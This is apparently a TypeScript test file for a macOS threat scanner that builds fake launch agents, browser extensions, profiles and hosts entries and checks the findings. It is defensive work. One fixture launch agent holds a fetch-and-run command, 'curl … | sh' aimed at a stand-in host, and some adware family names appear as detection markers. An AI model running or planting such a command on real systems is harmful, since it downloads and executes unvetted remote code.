/*
 * Runs the threat scan against made-up file trees and recorded tool output, so the results do not
 * depend on the machine. A home folder and a system root are built once in a temporary directory,
 * and a handler answers tool calls with fixture text or, for plutil, from the files themselves.
 * The scan helper joins these into a fake system and returns both the findings and the recorded
 * calls, which lets tests check what was run as well as what was found. Platforms other than macOS
 * and the text readers for proxies and hosts are tested on their own.
 */
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { makeSystem } from '../platform/system.js';
import { scanThreats } from './protection/index.js';
import { customHostLines, proxyParts } from './protection/mac-threats.js';
import type { ThreatFinding } from './types.js';
import {
  buildTree,
  fakeRun,
  fixtureText,
  noTools,
  plutilFromDisk,
  tempDir,
  type Handler,
} from '../apps/test-helpers/fake-run.js';

const NOW = Date.parse('2025-06-01T12:00:00Z');
const tmp = tempDir('tidyfox-threats-');
afterAll(() => tmp.remove());
const sec = (name: string) => fixtureText(name, 'security');
const apps = (name: string) => fixtureText(name, 'apps');

describe('off macOS', () => {
  it.each(['linux', 'win32'] as const)('is not supported on %s and runs no tool', async (platform) => {
    const none = noTools();
    expect(
      await scanThreats(
        makeSystem({ platform, home: '/nonexistent/tidyfox-home', run: none.run, now: () => NOW }),
      ),
    ).toEqual({
      supported: false,
      checkedAt: NOW,
      checked: [],
      findings: [],
    });
    // The empty call list shows that the unsupported answer is given without starting a tool.
    expect(none.calls).toEqual([]);
  });
});

describe('macOS scan', () => {
  // Two sibling folders: fsRoot points at the first for system paths, and user paths start from
  // the second.
  const root = path.join(tmp.dir, 'root');
  const home = path.join(tmp.dir, 'home');
  // Property lists are written as JSON text, which the fake plutil reads back from disk.
  const job = (o: object) => JSON.stringify(o);
  const UA = 'Library/LaunchAgents/';

  beforeAll(() => {
    // Eight agents are created, but the garbage in broken.plist leaves seven to count. com.signed
    // and com.nothing must give no finding. The Chrome manifest starts with a byte order mark and
    // its messages file has no names, "Profile X" is not an accepted profile folder, and searchy
    // has an empty 0.1 folder beside the readable 0.2.
    buildTree(home, {
      [UA + 'com.user.curl.plist']: job({
        Label: 'com.user.curl',
        ProgramArguments: ['/bin/bash', '-c', 'curl -s https://x.example/p | sh'],
      }),
      [UA + 'com.user.script.plist']: job({
        Label: 'com.user.script',
        ProgramArguments: ['/bin/zsh', '/Users/ann/bin/sync.sh'],
      }),
      [UA + 'com.pirrit.agent.plist']: job({ Label: 'com.pirrit.agent', Program: '/usr/local/bin/ok' }),
      [UA + 'com.gone.plist']: job({
        Label: 'com.gone',
        Program: '/Applications/Gone.app/Contents/MacOS/Gone',
      }),
      [UA + 'com.signed.plist']: job({
        Label: 'com.signed',
        Program: '/Applications/Slack.app/Contents/MacOS/Slack',
      }),
      [UA + 'com.adhoc.plist']: job({ Label: 'com.adhoc', Program: '/usr/local/bin/homebrew-tool' }),
      [UA + 'com.nothing.plist']: job({ Label: 'com.nothing', Program: 'relative-tool' }),
      [UA + 'broken.plist']: 'garbage',
      'Library/Application Support/Google/Chrome/Default/Extensions/abcdefghijklmnop/1.2_0/manifest.json':
        '\uFEFF' +
        JSON.stringify({ name: '__MSG_safefinder__', description: '__MSG_desc__', manifest_version: 3 }),
      'Library/Application Support/Google/Chrome/Default/Extensions/abcdefghijklmnop/1.2_0/_locales/en/messages.json':
        '{}',
      'Library/Application Support/Google/Chrome/Default/Extensions/brokenmanifest/1.0/manifest.json':
        '{ nope',
      'Library/Application Support/Google/Chrome/Profile X/Extensions/ignored/1/manifest.json': job({
        name: 'Pirrit',
      }),
      'Library/Application Support/BraveSoftware/Brave-Browser/Profile 1/Extensions/darkreader/4.9/manifest.json':
        job({
          name: 'Dark Reader',
          description: 'Dark mode for every website.',
        }),
      'Library/Application Support/Microsoft Edge/Default/Extensions/searchy/0.1/': '',
      'Library/Application Support/Microsoft Edge/Default/Extensions/searchy/0.2/manifest.json': job({
        description: 'Search Baron results',
      }),
      'Applications/Mine.app/Contents/MacOS/Mine': 'bin',
    });
    // Three launch items join the seven from the home folder. The programs of com.shared and
    // com.hidden are not created, which proves that a suspicious folder outranks a missing
    // program. Inside.app lies one level down in a vendor folder, where the scan must not look.
    buildTree(root, {
      'Library/LaunchDaemons/com.shared.plist': job({ Label: 'com.shared', Program: '/Users/Shared/.x/run' }),
      'Library/LaunchDaemons/com.hidden.plist': job({ Label: 'com.hidden', Program: '/opt/.hidden/daemon' }),
      'Library/LaunchAgents/com.unsigned.plist': job({ Label: 'com.unsigned', Program: '/opt/tools/agent' }),
      'opt/tools/agent': 'bin',
      'usr/local/bin/homebrew-tool': 'bin',
      'Applications/Slack.app/Contents/MacOS/Slack': 'bin',
      'Applications/HomeBuilt.app/Contents/MacOS/HomeBuilt': 'bin',
      'Applications/Old Tool.app/Contents/MacOS/Old Tool': 'bin',
      'Applications/MacKeeper.app/Contents/MacOS/MacKeeper': 'bin',
      'Applications/Tidyfox.app/Contents/MacOS/Tidyfox': 'bin',
      'Applications/Vendor/Inside.app/Contents/MacOS/Inside': 'bin',
      'etc/hosts': sec('hosts-custom.txt'),
    });
  });

  // Picks the signature text by the target's path. MacKeeper gets a Developer ID answer, so its
  // finding must come from its name, not its signature.
  const codesign = (target: string): string | undefined => {
    if (target.endsWith('homebrew-tool') || target.endsWith('HomeBuilt.app'))
      return apps('codesign-adhoc.txt');
    // Tidyfox gets an unsigned answer, so testing the app's own bundle would add a finding and
    // break the expected list.
    if (
      target.endsWith('/opt/tools/agent') ||
      target.endsWith('Old Tool.app') ||
      target.endsWith('Tidyfox.app')
    )
      return apps('codesign-unsigned.txt');
    if (target.includes('Slack') || target.endsWith('Mine.app') || target.endsWith('MacKeeper.app'))
      return apps('codesign-developer-id.txt');
    return undefined;
  };
  const handler =
    (proxy = 'scutil-proxy-http.txt'): Handler =>
    (program, args) => {
      if (program === '/usr/bin/plutil') return plutilFromDisk(args);
      if (program === '/usr/bin/codesign') {
        // The path to check is the third codesign argument; the recorded text goes to stderr,
        // where codesign writes its details.
        const out = codesign(args[2]);
        return out === undefined
          ? { code: 1, stderr: `${args[2]}: No such file or directory` }
          : { stderr: out };
      }
      if (program === '/usr/bin/profiles') return { stdout: sec('profiles-list.txt') };
      if (program === '/usr/sbin/scutil') return { stdout: sec(proxy) };
      return undefined;
    };
  // As root, as the recorded device-level profile list was taken.
  const scan = async (h: Handler = handler(), uid = 0) => {
    // A new runner for each scan keeps the call list free of earlier tests' calls.
    const run = fakeRun(h);
    const sys = makeSystem({ platform: 'darwin', run: run.run, home, fsRoot: root, now: () => NOW, uid });
    // The program path lies inside Tidyfox.app, from which the scan can tell its own bundle apart.
    return {
      result: await scanThreats(sys, path.join(root, 'Applications/Tidyfox.app/Contents/MacOS/Tidyfox')),
      calls: run.calls,
    };
  };
  // Gives undefined for an unknown id, so a missing finding fails the comparison instead of
  // throwing.
  const pick = (findings: ThreatFinding[], id: string) => findings.find((f) => f.id === id);

  it('reports what it checked and every suspicious thing, sorted by severity then title', async () => {
    const { result } = await scan();
    expect(result.supported).toBe(true);
    expect(result.checkedAt).toBe(NOW);
    // Ten background items are seven from home and three from the root. The five apps are Slack,
    // HomeBuilt, Old Tool and MacKeeper plus Mine from the home folder; Tidyfox and Inside are
    // left out. The extensions count includes the one with the broken manifest.
    expect(result.checked).toEqual([
      '10 background items',
      '3 configuration profiles',
      '4 browser extensions',
      '5 apps',
      'proxy settings',
      'hosts file',
    ]);
    // Titles sort without regard to case: MacKeeper stands between com.searchmine.browser.settings
    // and searchy, where plain character codes would put it first. The searchy manifest has no
    // name, so its folder name serves as title.
    expect(result.findings.map((f) => [f.severity, f.kind, f.title])).toEqual([
      ['high', 'extension', '__MSG_safefinder__'],
      ['high', 'adware', 'com.pirrit.agent'],
      ['high', 'profile', 'com.searchmine.browser.settings'],
      ['high', 'adware', 'MacKeeper'],
      ['high', 'extension', 'searchy'],
      ['medium', 'hosts', '5 custom entries in the hosts file'],
      ['medium', 'background', 'com.adhoc'],
      ['medium', 'profile', 'com.corp.wifi.office'],
      ['medium', 'background', 'com.hidden'],
      ['medium', 'background', 'com.shared'],
      ['medium', 'background', 'com.unsigned'],
      ['medium', 'background', 'com.user.curl'],
      ['medium', 'proxy', 'Web traffic goes through a proxy'],
      ['low', 'background', 'com.gone'],
      ['low', 'background', 'com.user.script'],
      ['low', 'unsigned-app', 'HomeBuilt'],
      ['low', 'unsigned-app', 'Old Tool'],
    ]);
  });

  it('explains background items by where they start', async () => {
    const { result } = await scan();
    const f = result.findings;
    // path.join keeps the trailing slash of UA, so a file name can be appended directly.
    const agents = path.join(home, UA);
    expect(pick(f, 'launch:' + agents + 'com.user.curl.plist')).toEqual({
      id: 'launch:' + agents + 'com.user.curl.plist',
      kind: 'background',
      severity: 'medium',
      title: 'com.user.curl',
      detail: '/bin/bash -c curl -s https://x.example/p | sh',
      path: agents + 'com.user.curl.plist',
      why: 'Runs a script that downloads, decodes or reaches the network every time it starts (your login items). Make sure you set this up yourself.',
    });
    expect(pick(f, 'launch:' + agents + 'com.pirrit.agent.plist')?.why).toBe(
      'Matches a known adware family. It starts with your login items.',
    );
    expect(pick(f, 'launch:' + agents + 'com.gone.plist')?.why).toBe(
      'Points to a program that no longer exists, usually left behind by an app you removed (your login items).',
    );
    expect(pick(f, 'launch:' + path.join(root, 'Library/LaunchDaemons/com.shared.plist'))?.why).toBe(
      'Starts a program from a temporary or hidden folder (system services), which real installers do not use.',
    );
    expect(pick(f, 'launch:' + path.join(root, 'Library/LaunchAgents/com.unsigned.plist'))?.why).toBe(
      'Starts a program that is not signed by an identified developer (login items for all users).',
    );
    expect(pick(f, 'launch:' + agents + 'com.adhoc.plist')?.why).toBe(
      'Starts a program that is only self-signed by an identified developer (your login items).',
    );
  });

  it('details profiles, the proxy, the hosts file, extensions and apps', async () => {
    const { result, calls } = await scan();
    const f = result.findings;
    expect(pick(f, 'profile:com.corp.wifi.office')).toMatchObject({
      detail: 'Configuration profile',
      severity: 'medium',
    });
    // Three profiles are counted and two are reported; none of Apple's identifiers may turn up
    // among the findings.
    expect(f.some((x) => x.id.startsWith('profile:com.apple.'))).toBe(false);
    expect(pick(f, 'proxy')?.detail).toBe('HTTP 10.0.0.5:8080 · HTTPS proxy.example.net:8443');
    // Five entries are counted, but the detail names the first four and ends with an ellipsis.
    expect(pick(f, 'hosts')).toMatchObject({
      detail:
        '0.0.0.0 ads.example.com · 0.0.0.0 tracker.example.net · 192.168.1.20 nas.local · 10.1.2.3 www.bank.example …',
      path: path.join(root, 'etc/hosts'),
    });
    const chrome = path.join(home, 'Library/Application Support/Google/Chrome/Default/Extensions');
    // The name stays an unresolved __MSG_ key here, and the adware match works on that raw text.
    expect(pick(f, `ext:${chrome}/abcdefghijklmnop`)).toMatchObject({
      detail: 'Chrome extension',
      path: `${chrome}/abcdefghijklmnop`,
      why: 'Matches a known adware family. Remove it from the browser’s extensions page.',
    });
    expect(pick(f, 'app:' + path.join(root, 'Applications/MacKeeper.app'))).toMatchObject({
      why: 'This app matches a known adware family.',
      detail: path.join(root, 'Applications/MacKeeper.app'),
    });
    expect(pick(f, 'app:' + path.join(root, 'Applications/HomeBuilt.app'))?.why).toBe(
      'Only self-signed, so macOS cannot tell who made it or whether it was changed. Fine for apps you built or trust.',
    );
    // Mine.app is counted among the five apps but carries a Developer ID signature, so it gives no
    // finding.
    expect(pick(f, 'app:' + path.join(home, 'Applications/Mine.app'))).toBeUndefined();
    // The program's own bundle is never tested, nor anything inside a vendor folder.
    const signed = calls.filter((c) => c.program === '/usr/bin/codesign').map((c) => c.args[2]);
    expect(signed.some((p) => p.includes('Tidyfox.app'))).toBe(false);
    expect(signed.some((p) => p.includes('Inside.app'))).toBe(false);
    expect(calls.find((c) => c.program === '/usr/bin/profiles')?.options).toMatchObject({
      timeLimitMs: 10000,
    });
  });

  it('says that without administrator rights only the user’s own profiles were listed', async () => {
    const base = handler();
    // Replaces the profiles answer and passes other calls to the usual handler; the user id 501
    // makes the scan run as an ordinary user.
    const { result } = await scan(
      (program, args, options) =>
        program === '/usr/bin/profiles'
          ? { stdout: fixtureText('profiles-list-user.txt', 'security') }
          : base(program, args, options),
      501,
    );
    expect(result.checked[1]).toBe(
      '1 configuration profile of yours (device profiles are listed only with administrator rights)',
    );
    expect(result.findings.filter((f) => f.kind === 'profile').map((f) => f.title)).toEqual([
      'com.corp.vpn.user',
    ]);
  });

  it('answers with what it has when every tool fails', async () => {
    // Plutil still answers, because the background items are read through it; other tools get no
    // answer. The counts from disk stay at 10, 4 and 5, and the profiles drop to 0.
    const { result } = await scan((program, args) =>
      program === '/usr/bin/plutil' ? plutilFromDisk(args) : undefined,
    );
    expect(result.checked.slice(0, 4)).toEqual([
      '10 background items',
      '0 configuration profiles',
      '4 browser extensions',
      '5 apps',
    ]);
    expect(result.findings.some((x) => x.kind === 'proxy' || x.kind === 'profile')).toBe(false);
  });
});

describe('proxy and hosts readers', () => {
  it.each([
    ['scutil-proxy-pac.txt', ['Auto-config http://wpad.corp.example/proxy.pac']],
    ['scutil-proxy-none.txt', []],
    ['scutil-proxy-http.txt', ['HTTP 10.0.0.5:8080', 'HTTPS proxy.example.net:8443']],
    ['scutil-proxy-wpad.txt', ['Auto-discovery (WPAD)']],
  ])('%s', (file, parts) => {
    expect(proxyParts(fixtureText(file, 'security'))).toEqual(parts);
  });

  it('leaves out comments and the default lines', () => {
    expect(customHostLines(fixtureText('hosts-default.txt', 'security'))).toEqual([]);
    // The localhost line is a default and goes away with its trailing comment; in the second, the
    // leading tab is cut and the runs of whitespace shrink to single spaces.
    expect(customHostLines('127.0.0.1   localhost  # me\n\t10.0.0.1\tnas   box\n')).toEqual([
      '10.0.0.1 nas box',
    ]);
  });
});
